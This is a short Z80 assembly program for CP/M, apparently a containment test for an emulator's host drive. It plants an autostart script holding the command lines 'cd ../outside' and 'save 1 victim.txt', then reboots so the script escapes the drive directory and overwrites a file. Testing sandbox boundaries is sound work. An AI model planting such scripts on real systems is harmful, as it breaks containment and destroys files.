; PLANTAUT.COM: tries to make autoexec.cpm on the current drive (lower case,
; so that it would be that file even where names differ in case), writes
; command lines into it that leave the drive directory and overwrite a file
; there, reports "made" or "refused", and restarts the system through BIOS
; BOOT, which runs the command script again.
BDOS    equ     0005h

        org     0100h
        ld      c, 22           ; make
        call    fcbcall
        inc     a
        ld      de, refused
        jr      z, report
        ld      hl, text
        ld      de, 0080h
        ld      bc, 128
        ldir
        ld      c, 21           ; write sequential
        call    fcbcall
        ld      c, 16           ; close
        call    fcbcall
        ld      de, made
report: ld      c, 9
        call    BDOS
        ld      hl, (0001h)     ; BIOS WBOOT; BOOT is the entry before it
        dec     hl
        dec     hl
        dec     hl
        jp      (hl)

        include "fcbcall.inc"

made:   db      'made', 13, 10, '$'
refused: db     'refused', 13, 10, '$'
fcb:    db      0, 'autoexeccpm'
        ds      24, 0
text:   db      'cd ../outside', 13, 10, 'save 1 victim.txt', 13, 10
        ds      128 - 34, 1Ah
